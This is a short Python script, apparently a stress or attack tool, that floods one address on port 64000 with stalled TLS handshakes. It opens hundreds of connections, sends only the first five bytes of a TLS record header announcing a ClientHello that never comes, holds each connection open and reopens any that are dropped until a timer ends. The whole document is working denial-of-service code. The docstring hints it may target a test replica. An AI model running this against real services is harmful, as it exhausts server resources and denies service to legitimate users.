#!/usr/bin/env python3
"""Stalled TLS set-ups against one copy: N connections to ADDRESS:64000, each sending the first five
bytes of a TLS record's header (a ClientHello of 512 bytes that never comes) and holding on; each one
the copy drops is opened again at once. Ends after SECONDS.

  inundacion_tls.py ADDRESS [N [SECONDS]]
"""
import selectors
import socket
import sys
import time

destino = (sys.argv[1], 64000)
cuantas = int(sys.argv[2]) if len(sys.argv) > 2 else 300
fin = time.time() + (float(sys.argv[3]) if len(sys.argv) > 3 else 60)
sel = selectors.DefaultSelector()


def abrir():
    s = socket.socket()
    s.setblocking(False)
    try:
        s.connect(destino)
    except BlockingIOError:
        pass
    sel.register(s, selectors.EVENT_WRITE, "conectando")


for _ in range(cuantas):
    abrir()
while time.time() < fin:
    for clave, _ in sel.select(0.05):
        s = clave.fileobj
        try:
            if clave.data == "conectando":
                s.send(bytes.fromhex("1603010200"))
                sel.modify(s, selectors.EVENT_READ, "atascada")
            elif not s.recv(4096):
                raise OSError()
        except OSError:
            sel.unregister(s)
            s.close()
            abrir()
